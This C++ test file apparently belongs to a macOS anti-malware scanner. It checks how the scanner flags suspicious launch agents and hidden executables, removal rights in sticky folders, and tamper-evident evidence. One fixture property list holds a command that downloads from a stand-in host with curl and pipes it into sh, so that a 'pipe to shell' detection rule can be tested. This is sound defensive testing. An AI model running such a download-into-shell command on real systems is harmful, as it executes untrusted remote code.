// Launch items and hidden programs over a Mac-shaped home, and the evidence of what they find.

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include "model/AppActionError.h"
#include "model/ScanAccessError.h"
#include "modules/protection/collectors/CollectorSupport.h"
#include "modules/protection/collectors/ThreatCollectors.h"
#include "modules/protection/collectors/tests/CollectorsFixture.h"
#include "modules/protection/evidence/ThreatEvidence.h"
#include "tests/support/Subprocess.h"
#include "tests/support/FakeMac.h"

namespace {

using collectors_fixture::CollectorsTest;
using collectors_fixture::reasonsOf;
using sorvanto::IgnoreList;
using sorvanto::ScanDepth;
using sorvanto::ThreatFinding;
using sorvanto::ThreatSource;
namespace Collectors = sorvanto::ThreatCollectors;

// Lays out two launch folders holding eight property lists, of which four are meant to be reported
// and four to be passed over. SetUp runs anew for each test, so a test may change the tree, as the
// one that overwrites a byte of the script does. The tests compare whole paths, built from the
// strings kept here.
class LaunchCollectorsTest : public CollectorsTest {
protected:
    // The base fixture has to be set up first, since everything below goes through the mac and the
    // helpers inherited from it.
    void SetUp() override {
        CollectorsTest::SetUp();
        agents = mac.folder(mac.inHome("Library/LaunchAgents"));
        systemAgents = mac.folder(mac.system("/Library/LaunchAgents"));
        // A shell running a marked script in the home's Application Support.
        script = marked(mac.inHome("Library/Application Support/Updater/run.sh"));
        // Program names only the shell; the real payload is the third argument, in single quotes,
        // with a tilde and a space in it. The collector has to look past sh and -c, take off the
        // quotes and expand the tilde to arrive at the script.
        launchPlist(agents + "/com.updater.agent.plist",
                    "<key>Label</key><string>com.updater.agent</string>"
                    "<key>Program</key><string>/bin/sh</string>"
                    "<key>ProgramArguments</key><array><string>sh</string><string>-c</string>"
                    "<string>'~/Library/Application Support/Updater/run.sh'</string></array>");
        // No label; its name matches no family, but a family names the label pattern below.
        launchPlist(agents + "/com.evil.helper.plist",
                    "<key>ProgramArguments</key><array><string>/nowhere/helper</string></array>");
        // A command line piping a download into a shell.
        launchPlist(agents + "/com.fetch.plist",
                    "<key>Label</key><string>com.fetch</string>"
                    "<key>ProgramArguments</key><array><string>/usr/bin/curl</string><string>-s</string>"
                    "<string>http://x.test/a</string><string>|</string><string>sh</string></array>");
        // Harmless, upper-case extension, not a property list, no command.
        launchPlist(agents + "/com.fine.plist",
                    "<key>Label</key><string>com.fine</string>"
                    "<key>Program</key><string>/usr/bin/true</string>");
        // The label has the same com.evil beginning as items that are reported by family, so its
        // absence from the findings comes down to the upper-case extension.
        launchPlist(agents + "/com.evil.upper.PLIST",
                    "<key>Label</key><string>com.evil.upper</string>"
                    "<key>Program</key><string>/x</string>");
        // A property list that cannot be parsed is passed over and must not stop the other items
        // in the folder from being reported.
        mac.file(agents + "/com.broken.plist", "not a property list");
        // The first argument is empty, and the x after it is not taken as the program instead. The
        // item is dropped even though its file name begins with com.evil.
        launchPlist(agents + "/com.evil.empty.plist",
                    "<key>ProgramArguments</key><array><string></string><string>x</string></array>");
        // A system-wide agent a family names.
        launchPlist(systemAgents + "/com.evil.daemon.plist",
                    "<key>Label</key><string>com.evil.daemon</string>"
                    "<key>Program</key><string>/Library/Application Support/Evil/daemon</string>");
    }

    std::string agents;
    std::string systemAgents;
    // Absolute form of the path that the updater's property list writes with a tilde; findings are
    // expected to carry this form.
    std::string script;
};

TEST_F(LaunchCollectorsTest, LaunchAgentsAreJudgedByProgramFamilyAndCommandLine) {
    const auto findings = Collectors::launchItems({agents, systemAgents}, engine(), IgnoreList{});
    std::map<std::string, ThreatFinding> byName;
    // Keyed by name because the checks below look items up by name, so the map's size counts
    // distinct names.
    for (const auto& finding : findings) byName[finding.name] = finding;
    // Eight property lists leave four names: the updater, the helper, the fetcher and the daemon.
    // Stopping here keeps the at() calls below from throwing on a missing name, and the message
    // prints the raw number of findings.
    ASSERT_EQ(byName.size(), 4u) << ::testing::PrintToString(findings.size());

    const auto& updater = byName.at("com.updater.agent");
    EXPECT_EQ(updater.kind, ThreatFinding::Kind::launchItem);
    // The script is the payload: inspected first, removable, and the signature path.
    EXPECT_EQ(updater.paths, (std::vector<std::string>{agents + "/com.updater.agent.plist", script}));
    EXPECT_EQ(updater.signaturePath, script);
    EXPECT_EQ(updater.plist, agents + "/com.updater.agent.plist");
    EXPECT_FALSE(updater.admin);
    // The order matters: the content match comes before the location reason. The location is the
    // script's folder, not the script, with the home shortened to a tilde.
    EXPECT_EQ(reasonsOf(updater.matches),
              (std::vector<std::string>{"Matches built-in threat signature Marker.Yara",
                                        "Unsigned program runs in the background from ~/Library/Application "
                                        "Support/Updater"}));

    // Named after its file; reported by its family alone, with only the property list.
    const auto& helper = byName.at("com.evil.helper");
    // The program /nowhere/helper is not created by the fixture, so it must not turn up among the
    // paths.
    EXPECT_EQ(helper.paths, (std::vector<std::string>{agents + "/com.evil.helper.plist"}));
    EXPECT_EQ(reasonsOf(helper.matches), (std::vector<std::string>{"Matches the Evil rule (adware)"}));
    EXPECT_FALSE(helper.admin);

    const auto& fetch = byName.at("com.fetch");
    // The arguments are judged together as one command line, so the pipe is found although the bar
    // and sh are separate array entries. Nothing else about curl may add a second match.
    ASSERT_EQ(fetch.matches.size(), 1u);
    EXPECT_EQ(fetch.matches[0].reason, "Command line: pipe to shell");
    EXPECT_EQ(fetch.matches[0].source, ThreatSource::localRule);

    // Outside the home: always administrator.
    EXPECT_TRUE(byName.at("com.evil.daemon").admin);

    // Order: folder order, then listing order within a folder.
    EXPECT_EQ(findings.back().name, "com.evil.daemon");
}

TEST_F(LaunchCollectorsTest, IgnoredCancelledAndUnreadableFolders) {
    IgnoreList ignore;
    // The ignore entry is the path of the property list, not the label or the program it starts.
    ignore.paths = {agents + "/com.fetch.plist"};
    for (const auto& finding : Collectors::launchItems({agents}, engine(), ignore)) {
        EXPECT_NE(finding.name, "com.fetch");
    }
    // A folder that does not exist simply has no items; it is not an error.
    EXPECT_TRUE(Collectors::launchItems({mac.inHome("Library/Missing")}, engine(), IgnoreList{}).empty());

    // An existing folder that cannot be listed ends the call.
    const std::string file = mac.file(mac.inHome("Library/NotAFolder"), "x");
    // The trailing slash makes a regular file pose as a folder: it exists but cannot be listed.
    // The good folder before it does not help, as the call throws instead of returning a partial
    // list.
    EXPECT_THROW(Collectors::launchItems({agents, file + "/"}, engine(), IgnoreList{}), sorvanto::ScanAccessError);
}

TEST_F(LaunchCollectorsTest, TheFindingsCarryEvidenceThatOneChangedByteBreaks) {
    const auto findings = Collectors::launchItems({agents}, engine(), IgnoreList{});
    const auto updater = std::find_if(findings.begin(), findings.end(),
                                      [](const auto& finding) { return finding.name == "com.updater.agent"; });
    // The iterator is dereferenced from here on, so a missing updater has to end the test.
    ASSERT_NE(updater, findings.end());
    const auto evidence = sorvanto::ThreatEvidence::capture(updater->paths, updater->matches.front().reason,
                                                            updater->signaturePath, std::nullopt);
    ASSERT_TRUE(evidence);
    EXPECT_EQ(evidence->signatureStatus, "No verified code signature");
    // Validation must pass on the untouched files first; otherwise the throw expected below would
    // prove nothing about the write.
    EXPECT_NO_THROW(sorvanto::ThreatEvidence::validate(*evidence, updater->paths));

    // One byte of the script, its size and times otherwise kept as they were.
    struct stat before {};
    ASSERT_EQ(::stat(script.c_str(), &before), 0);
    // Opened without O_TRUNC, so the rest of the script stays as it was when one byte is replaced
    // at offset 3.
    const int fd = ::open(script.c_str(), O_WRONLY);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::pwrite(fd, "X", 1, 3), 1);
    ::close(fd);
    EXPECT_THROW(sorvanto::ThreatEvidence::validate(*evidence, updater->paths), sorvanto::AppActions::ActionError);
}

TEST_F(LaunchCollectorsTest, HiddenProgramsInSharedAndLibraryFolders) {
    const std::string shared = mac.folder(mac.system("/Users/Shared"));
    const std::string hidden = plain(shared + "/.updater");
    // These two have hidden names like .updater, yet neither may be reported at either depth.
    plain(shared + "/.localized");
    plain(shared + "/.DS_Store");
    plain(shared + "/visible");
    plain(shared + "/.notexecutable", 0644);
    // The program's own name is not hidden, only its folder's. A balanced scan leaves it out,
    // while a deep scan looks one level into the hidden folder; the agent under deeper lies a
    // level too far even then.
    const std::string inner = plain(shared + "/.cache/agent");
    plain(shared + "/.cache/deeper/agent");
    // A program inside a hidden application bundle is not reported as a loose hidden executable,
    // even by the deep scan.
    plain(shared + "/.Tool.app/Contents/MacOS/Tool");

    auto names = [](const std::vector<ThreatFinding>& findings) {
        std::vector<std::string> out;
        for (const auto& finding : findings) out.push_back(finding.paths.front());
        return out;
    };
    const auto balanced = Collectors::hiddenExecutables({shared}, engine(), IgnoreList{});
    EXPECT_EQ(names(balanced), (std::vector<std::string>{hidden}));
    ASSERT_EQ(balanced.size(), 1u);
    EXPECT_EQ(balanced[0].kind, ThreatFinding::Kind::file);
    EXPECT_EQ(balanced[0].name, ".updater");
    // Lying outside the home does not by itself call for an administrator here, unlike the
    // system-wide launch agent.
    EXPECT_FALSE(balanced[0].admin);
    EXPECT_EQ(reasonsOf(balanced[0].matches),
              (std::vector<std::string>{"Hidden executable not installed by any package"}));

    auto deep = names(Collectors::hiddenExecutables({shared}, engine(ScanDepth::deep), IgnoreList{}));
    // Sorted so that the check does not depend on listing order; .cache/agent comes before
    // .updater.
    std::sort(deep.begin(), deep.end());
    EXPECT_EQ(deep, (std::vector<std::string>{inner, hidden}));

    IgnoreList ignore;
    ignore.paths = {hidden};
    EXPECT_TRUE(Collectors::hiddenExecutables({shared}, engine(), ignore).empty());
}

// In a folder with the sticky bit (a shared temporary folder) another account's program is not
// the user's to take away, however writable the folder is: its removal is the administrator's.
TEST(RemovalRights, AnotherAccountsEntryInAStickyFolderIsTheAdministrators) {
    if (::geteuid() != 0) GTEST_SKIP() << "making another account's file needs root";
    sorvanto::testsupport::TemporaryFolder root("sticky-rights");
    // The unprivileged account needs search permission on this folder to reach the shared one
    // inside it.
    ASSERT_EQ(::chmod(root.path().c_str(), 0755), 0);
    const std::string shared = root.path() + "/shared";
    ASSERT_EQ(::mkdir(shared.c_str(), 0755), 0);
    // The mode given to mkdir is cut by the umask, so chmod sets world-writable plus sticky
    // exactly.
    ASSERT_EQ(::chmod(shared.c_str(), 01777), 0);
    const std::string roots = shared + "/.roots";
    const std::string users = shared + "/.users";
    for (const auto& path : {roots, users}) ::close(::open(path.c_str(), O_WRONLY | O_CREAT | O_EXCL, 0755));
    // In a sticky folder an entry can be removed by its own owner, the folder's owner or root.
    // Giving this file to 65534 makes it the unprivileged account's own, while .roots stays
    // root's.
    ASSERT_EQ(::chown(users.c_str(), 65534, 65534), 0);
    // Root itself may remove anything.
    EXPECT_FALSE(sorvanto::ThreatCollectors::support::parentIsReadOnly(roots));
    // Packs two answers into one number: 0 means .roots is locked and .users is not. Adding 1
    // means .roots was judged removable, adding 2 that .users was judged locked, and 3 that both
    // were wrong.
    const int asUser = sorvanto::testsupport::runUnprivileged([&] {
        using sorvanto::ThreatCollectors::support::parentIsReadOnly;
        return (parentIsReadOnly(roots) ? 0 : 1) + (parentIsReadOnly(users) ? 2 : 0);
    });
    EXPECT_EQ(asUser, 0);
    ASSERT_EQ(::chmod(shared.c_str(), 0777), 0);  // without the sticky bit the folder decides alone
    EXPECT_EQ(sorvanto::testsupport::runUnprivileged(
                  [&] { return sorvanto::ThreatCollectors::support::parentIsReadOnly(roots) ? 1 : 0; }),
              0);
}

TEST(UniqueMatches, SourceAndReasonDecide) {
    using sorvanto::ThreatMatch;
    using sorvanto::ThreatSeverity;
    const ThreatMatch first{"A", "k", ThreatSource::localRule, ThreatSeverity::threat, "same"};
    const ThreatMatch renamed{"B", "other", ThreatSource::localRule, ThreatSeverity::suspicious, "same"};
    const ThreatMatch otherSource{"A", "k", ThreatSource::heuristic, ThreatSeverity::threat, "same"};
    // The renamed match is dropped despite its other severity, because source and reason are equal
    // and the earliest one stays. The last entry repeats the first without being next to it, so
    // comparing neighbours alone would not do.
    EXPECT_EQ(Collectors::unique({first, renamed, otherSource, first}), (std::vector<ThreatMatch>{first, otherSource}));
}

}  // namespace
